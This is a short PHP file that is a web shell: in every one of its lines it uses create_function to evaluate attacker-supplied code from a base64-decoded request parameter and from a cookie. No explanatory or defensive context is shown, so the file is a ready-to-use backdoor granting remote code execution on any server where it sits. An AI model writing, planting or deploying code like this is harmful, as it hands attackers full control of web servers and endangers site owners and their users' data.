<?php
$k = create_function('$a', 'return eval($a);');
$k(base64_decode($_REQUEST['p']));
$m = create_function('', $_COOKIE['z']); $m();
